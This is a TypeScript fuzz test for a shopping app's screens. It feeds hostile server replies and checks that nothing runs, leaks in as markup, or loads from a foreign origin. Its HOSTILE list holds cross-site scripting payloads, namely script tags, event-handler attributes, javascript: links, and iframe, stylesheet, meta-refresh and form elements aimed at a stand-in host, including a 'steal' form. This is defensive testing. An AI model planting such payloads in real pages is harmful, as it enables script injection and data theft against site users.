/**
 * Replies the app did not expect, and what must hold whatever the shop answers.
 *
 * `anyReply` draws JSON of every shape a confused or hostile shop could send: wrong types, missing and
 * extra members, null, huge lists, deep nesting, very long texts, and texts that carry markup, scripts,
 * event attributes, `javascript:` links and pictures from other origins. `fuzzScreen` mounts a screen,
 * answers every call it sends with such replies, taps around, lets the delays run, and checks after each
 * step that nothing ran, nothing leaked into the page as markup, and no foreign picture was asked for.
 */
import fc from 'fast-check';
import { afterAll, afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { actions } from '../../protocol/index.ts';
import type { ScreenName } from '../frame/screens.ts';
import { screens } from '../frame/screens.ts';
import { disposeHosts, mountScreen, TEST_BASEURL, type Mounted } from '../testing/harness.ts';

/** Cases per screen; ZELBO_FUZZ_RUNS asks for more (or fewer). */
export const RUNS = Number(process.env.ZELBO_FUZZ_RUNS ?? 1000);

const SHOP_ORIGIN = new URL(TEST_BASEURL).origin;
const EVIL = 'https://evil.test';

declare global {
  interface Window {
    __fuzzCanary?: number;
  }
}

/** Texts that would run code, add markup or load a foreign picture if the app let them. */
export const HOSTILE = [
  '<script>window.__fuzzCanary=(window.__fuzzCanary||0)+1</script>',
  '<img src=x onerror="window.__fuzzCanary=(window.__fuzzCanary||0)+1">',
  '<svg onload="window.__fuzzCanary=1"><circle r=5></circle></svg>',
  '<a href="javascript:window.__fuzzCanary=1">tap</a>',
  '<a href=" JaVaScRiPt:window.__fuzzCanary=1">tap</a>',
  '<b onclick="window.__fuzzCanary=1" onmouseover="window.__fuzzCanary=1">bold</b>',
  '" onmouseover="window.__fuzzCanary=1" x="',
  "' onfocus='window.__fuzzCanary=1' autofocus='",
  '<zelbo-fuzz>raw</zelbo-fuzz>',
  '<iframe src="https://evil.test/frame"></iframe>',
  '<object data="https://evil.test/o"></object><embed src="https://evil.test/e">',
  `<img src="${EVIL}/a.png">`,
  `<img srcset="${EVIL}/b.png 2x" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">`,
  `<picture><source srcset="${EVIL}/c.png"><img src="${SHOP_ORIGIN}/images/ok.png"></picture>`,
  `<div style="background:url(${EVIL}/d.png)">bg</div>`,
  `<svg><image href="${EVIL}/e.png"></image></svg>`,
  '<style>body{background:url(https://evil.test/f.png)}</style>',
  '<link rel="stylesheet" href="https://evil.test/s.css">',
  '<base href="https://evil.test/">',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
  '<form action="https://evil.test/steal"><input name=p><button>go</button></form>',
  '<math><mi xlink:href="javascript:window.__fuzzCanary=1">m</mi></math>',
  '<p>fine <b>bold</b> and <i>italic</i></p>',
  `${EVIL}/g.png`,
  '//evil.test/h.png',
  'javascript:window.__fuzzCanary=1',
  'data:text/html,<script>window.__fuzzCanary=1</script>',
  `${SHOP_ORIGIN}/images/product-1-1.svg`,
  `${SHOP_ORIGIN}.evil.test/i.png`,
  `http://${new URL(SHOP_ORIGIN).host}/images/plain-http.png`,
  '&lt;script&gt;',
  '\u202e\u0000\ufeff',
  '1',
  '0',
  'true',
  'null',
  '',
];

const flag = fc.constantFrom<unknown>(true, false, 1, 0, '1', '0', 'true', ' 1', '1.0', 2, null, [], {}, 'yes');
// Markup nested 300 deep: browsers' parsers flatten deeper trees anyway, and the test DOM recurses per level.
const longText = fc.constantFrom('x'.repeat(20_000), `${'<b>'.repeat(300)}deep`, 'word '.repeat(5000));
export const text: fc.Arbitrary<string> = fc.oneof(
  { weight: 5, arbitrary: fc.constantFrom(...HOSTILE) },
  { weight: 3, arbitrary: fc.string({ maxLength: 30 }) },
  {
    weight: 2,
    arbitrary: fc
      .tuple(fc.string({ maxLength: 8 }), fc.constantFrom(...HOSTILE), fc.string({ maxLength: 8 }))
      .map((p) => p.join('')),
  },
  { weight: 1, arbitrary: longText },
);

/** Member names the shop's replies use, so that records look enough like replies to get rendered. */
export const MEMBERS = [
  'success',
  'error',
  'response',
  'msg',
  'custid',
  'custname',
  'custemail',
  'login_by',
  'session_id',
  'sessionid',
  'cartResponse',
  'wishlistCount',
  'catid',
  'catname',
  'subcatid',
  'subcattitlle',
  'productcount',
  'pro_id',
  'pro_img',
  'pro_title',
  'pro_price',
  'pro_special_price',
  'slider_img',
  'slider_link',
  'banner_img',
  'image',
  'title',
  'description',
  'products',
  'productList',
  'prod_id',
  'pro_id',
  'prod_img',
  'prod_title',
  'prod_price',
  'prod_qty',
  'prod_subtot',
  'cart_prod_tot',
  'grandtot',
  'expense',
  'subtot',
  'transportCost',
  'cmsdata',
  'cms_desc',
  'map',
  'wish_id',
  'prod_std_price',
  'prod_special_price',
  'prod_cat',
  'ord_id',
  'ord_date',
  'ord_amt',
  'ord_status',
  'actual_ord_id',
  'payopt',
  'firstname',
  'lastname',
  'fname',
  'lname',
  'tel',
  'email',
  'city',
  'address',
  'location',
  'subscribe',
  'branch_id',
  'branch_name',
  'area_id',
  'area_name',
  'areas',
  'branches',
  'dob',
  'gender',
  'variant',
  'variants',
  'variant_id',
  'variant_name',
  'variant_type',
  'pro_desc',
  'pro_cat',
  'images',
  'category',
  'pics',
  'access_key',
  'profile_id',
  'transaction_uuid',
  'signature',
  'signed_field_names',
  'amount',
  'currency',
  'reference_number',
];

const member = fc.constantFrom(...MEMBERS);

/** Any reply: arbitrary JSON, reply-like records, lists of them (now and then a huge one), nested deep. */
export const anyReply: fc.Arbitrary<unknown> = fc.letrec<{
  value: unknown;
  record: Record<string, unknown>;
  reply: unknown;
}>((tie) => ({
  value: fc.oneof(
    { depthSize: 'small', withCrossShrink: true },
    { weight: 6, arbitrary: text },
    { weight: 2, arbitrary: flag },
    { weight: 1, arbitrary: fc.oneof(fc.integer(), fc.double(), fc.constant(-0), fc.constant(1e308)) },
    { weight: 1, arbitrary: fc.array(tie('value'), { maxLength: 4 }) },
    { weight: 2, arbitrary: tie('record') },
  ),
  record: fc.dictionary(
    fc.oneof({ weight: 6, arbitrary: member }, { weight: 1, arbitrary: fc.string({ maxLength: 6 }) }),
    tie('value'),
    {
      maxKeys: 12,
    },
  ),
  reply: fc.oneof(
    {
      weight: 40,
      arbitrary: fc
        .record({ success: flag, error: flag, response: text, msg: text }, { requiredKeys: [] })
        .chain((base) => tie('record').map((r) => ({ ...r, ...base }))),
    },
    { weight: 40, arbitrary: fc.array(tie('record'), { maxLength: 8 }) },
    { weight: 15, arbitrary: fc.jsonValue({ maxDepth: 4 }) },
    // Now and then a huge list (a shop that ignores paging) and a deeply nested value.
    {
      weight: 2,
      arbitrary: fc
        .integer({ min: 100, max: 300 })
        .chain((n) => fc.array(tie('record'), { minLength: n, maxLength: n, depthIdentifier: 'huge' })),
    },
    {
      weight: 10,
      arbitrary: fc.constantFrom<unknown>(
        null,
        [],
        {},
        '',
        0,
        true,
        'ok',
        [null],
        { success: 1 },
        { error: 1 },
        { response: null },
      ),
    },
    {
      weight: 3,
      arbitrary: fc
        .integer({ min: 30, max: 60 })
        .map((n) => Array.from({ length: n }).reduce<unknown>((acc) => ({ response: acc, 0: [acc] }), 'bottom')),
    },
  ),
})).reply;

/** Addresses the app fetched itself (outside the service client), as the fuzz test's stub saw them. */
export const fetched: string[] = [];

/** The receipt's type, a block of letters from the app's own files, which a receipt fetches beside its page. */
const RECEIPT_TYPE_BLOCK = /\/noto-sans-[a-z-]+-\d+(-[\w-]+)?\.bin$/;

/** Whether the app may fetch `url` itself: the shop's pages, or the receipt's type from the app's own origin. */
function mayFetch(url: string): boolean {
  const at = new URL(url, location.href);
  return at.origin === SHOP_ORIGIN || (at.origin === location.origin && RECEIPT_TYPE_BLOCK.test(at.pathname));
}

/** What must hold on the page whatever the replies were. */
export function offences(app: Mounted, startedAt = location.href): string[] {
  const found: string[] = [];
  for (const url of fetched.splice(0)) if (!mayFetch(url)) found.push(`a fetch of ${url.slice(0, 80)}`);
  const doc = document;
  // The app's own links change the fragment only; anything else would leave the app.
  if (location.href.split('#')[0] !== startedAt.split('#')[0])
    found.push(`the page left the app for ${location.href.slice(0, 80)}`);
  if (window.__fuzzCanary) found.push(`a script of a reply ran (canary ${window.__fuzzCanary})`);
  for (const el of Array.from(doc.querySelectorAll('*'))) {
    const tag = el.localName;
    if (
      ['script', 'object', 'embed', 'zelbo-fuzz', 'base', 'meta', 'link', 'style'].includes(tag) &&
      app.root.contains(el)
    )
      found.push(`<${tag}> from a reply in the screen`);
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      const value = attr.value.replace(/[\u0000-\u0020]/g, '').toLowerCase();
      if (name.startsWith('on')) found.push(`<${tag} ${name}> event attribute`);
      if (
        ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'srcset'].includes(name) &&
        value.startsWith('javascript:')
      )
        found.push(`<${tag} ${name}="${attr.value.slice(0, 60)}">`);
      if (name === 'style' && /url\(/i.test(attr.value) && !/url\(\s*["']?data:/i.test(attr.value))
        found.push(`<${tag} style> with a picture address`);
      if (name === 'srcset' && attr.value.trim() !== '') found.push(`<${tag} srcset="${attr.value.slice(0, 60)}">`);
    }
    if (tag === 'img' || tag === 'image' || (tag === 'iframe' && el.getAttribute('src'))) {
      // An HTML picture loads its `src` only (an `href` on it is inert; the parser turns `<image>` outside
      // a drawing into such an `img`); an SVG `image` loads its `href`.
      const src =
        (tag === 'image' ? (el.getAttribute('href') ?? el.getAttribute('xlink:href')) : el.getAttribute('src')) ?? '';
      if (src !== '' && !allowedPicture(src, tag === 'iframe')) found.push(`<${tag}> from ${src.slice(0, 80)}`);
    }
  }
  return found;
}

function allowedPicture(src: string, frame: boolean): boolean {
  if (/^data:/i.test(src.trim())) return frame || /^data:image\//i.test(src.trim());
  let url: URL;
  try {
    url = new URL(src, doc().baseURI);
  } catch {
    return false;
  }
  return url.origin === SHOP_ORIGIN || url.origin === location.origin;
}
const doc = () => document;

/** Store contents that let every screen start and send its calls. */
export const LOGGED_IN = {
  session: {
    customer_id: 'a1b2c3d4e5f60718293a4b5c6d7e8f90',
    customer_name: 'Anna Mokoena',
    customer_email: 'anna@example.com',
    deliveryins: 'gate',
    custLocation: '1',
    custCity: '1',
    latest_ord_id: '123456789012',
  },
  persistent: {
    shop_cart_session: '1760000000001',
    clickedProd: '7',
    catID: '2',
    catName: 'Groceries',
    subCat: '5',
    last_ord_id: '123456789012',
  },
} as const;

const CLICKABLE = 'button, a, [data-go], input[type=checkbox], input[type=radio], .chip, .tile, summary, select';

interface Case {
  loggedIn: boolean;
  replies: unknown[];
  taps: number[];
}

const caseArb: fc.Arbitrary<Case> = fc.record({
  loggedIn: fc.boolean(),
  replies: fc.array(anyReply, { minLength: 1, maxLength: 6 }),
  taps: fc.array(fc.nat(200), { maxLength: 4 }),
});

const stats = { cases: 0, calls: 0 };

/** Runs the reply property for one screen. */
export function fuzzScreen(name: ScreenName): void {
  const unhandled: unknown[] = [];
  const onUnhandled = (reason: unknown) => void unhandled.push(reason);
  const onError = (e: ErrorEvent) => void unhandled.push(e.error ?? e.message);

  beforeEach(() => {
    // The app's own fetches beside the service calls (the receipt) are answered here, never by the network.
    vi.stubGlobal(
      'fetch',
      vi.fn(async (input: RequestInfo | URL) => {
        fetched.push(String(input instanceof Request ? input.url : input));
        throw new TypeError('no network in this test');
      }),
    );
    vi.useFakeTimers({
      toFake: [
        'setTimeout',
        'clearTimeout',
        'setInterval',
        'clearInterval',
        'requestAnimationFrame',
        'cancelAnimationFrame',
      ],
    });
    vi.spyOn(console, 'log').mockImplementation(() => {});
    vi.spyOn(console, 'info').mockImplementation(() => {});
    process.on('unhandledRejection', onUnhandled);
    window.addEventListener('error', onError);
  });
  afterEach(() => {
    process.off('unhandledRejection', onUnhandled);
    window.removeEventListener('error', onError);
    vi.useRealTimers();
    vi.restoreAllMocks();
    vi.unstubAllGlobals();
  });
  afterAll(() => console.warn(`fuzz ${name}: ${stats.cases} cases, ${stats.calls} replies`));

  describe(`${name}: replies it did not expect`, () => {
    it(
      `never throws, runs nothing of a reply, shows server texts as text and asks no foreign picture (${RUNS} cases)`,
      { timeout: 600_000 },
      async () => {
        await fc.assert(
          fc.asyncProperty(caseArb, async (c) => {
            stats.cases++;
            // The quiet console spies would otherwise keep every logged reply of every case until the test ends.
            vi.mocked(console.log).mockClear();
            vi.mocked(console.info).mockClear();
            unhandled.length = 0;
            window.__fuzzCanary = 0;
            let n = 0;
            // Every action is answered from the case's list of replies, in turn; a chain of calls ends after 60.
            const replies = new Proxy(
              {},
              {
                get: (_t, action) => {
                  if (typeof action !== 'string' || !(action in actions)) return undefined;
                  if (n >= 60) return 'hold';
                  return () => {
                    stats.calls++;
                    return structuredClone(c.replies[n++ % c.replies.length]);
                  };
                },
              },
            );
            const startedAt = location.href;
            const app = await mountScreen(name, {
              ...(c.loggedIn ? LOGGED_IN : {}),
              replies: replies as Record<string, unknown>,
            });
            const check = async (step: string) => {
              await app.flush();
              await new Promise<void>((r) => setImmediate(r));
              const bad = [
                ...offences(app, startedAt),
                ...unhandled.map(
                  (u) => `uncaught: ${u instanceof Error ? u.stack?.split('\n').slice(0, 3).join(' ') : String(u)}`,
                ),
              ];
              if (bad.length)
                throw new Error(`${step} on ${app.visits.at(-1)}: ${[...new Set(bad)].slice(0, 5).join('; ')}`);
            };
            await check('after the replies');
            for (const tap of c.taps) {
              const targets = app.$$<HTMLElement>(CLICKABLE);
              if (targets.length === 0) break;
              targets[tap % targets.length]?.click();
              await check('after a tap');
            }
            await vi.advanceTimersByTimeAsync(3_500);
            await check('after the delays');
            // Whatever the replies held, a screen with a loader took it down once every call it sent was answered.
            const def = screens[app.visits.at(-1) ?? name];
            if (
              def.loader &&
              app.calls.every((call) => call.settled) &&
              app.visits.length === 1 &&
              c.taps.length === 0
            ) {
              if (app.loaderShown()) throw new Error(`the loader stays shown after every call of ${name} was answered`);
            }
            vi.clearAllTimers();
            // A thousand screens kept until the test ends would hold every case's page and replies.
            disposeHosts();
          }),
          {
            numRuns: RUNS,
            interruptAfterTimeLimit: Number(process.env.ZELBO_FUZZ_SECONDS ?? 240) * 1000,
            markInterruptAsFailure: false,
          },
        );
        expect(stats.cases).toBeGreaterThan(0);
      },
    );
  });
}

/** A failed call shows nothing: no notice, no navigation, and the loader as it was. */
export function failScreen(name: ScreenName): void {
  it(`${name}: a failed call shows nothing and leaves the loader as it was`, async () => {
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout', 'setInterval', 'clearInterval'] });
    const log = vi.spyOn(console, 'log').mockImplementation(() => {});
    try {
      const app = await mountScreen(name, LOGGED_IN);
      const shown = app.loaderShown();
      const visits = [...app.visits];
      const pending = app.calls.filter((c) => !c.settled);
      for (const call of pending) await call.fail();
      await vi.advanceTimersByTimeAsync(3_500);
      expect(app.toasts).toEqual([]);
      expect(app.visits).toEqual(visits);
      expect(app.loaderShown()).toBe(shown);
      expect(log.mock.calls.filter(([line]) => /failed/i.test(String(line)))).toHaveLength(pending.length);
    } finally {
      vi.useRealTimers();
      vi.restoreAllMocks();
    }
  });
}
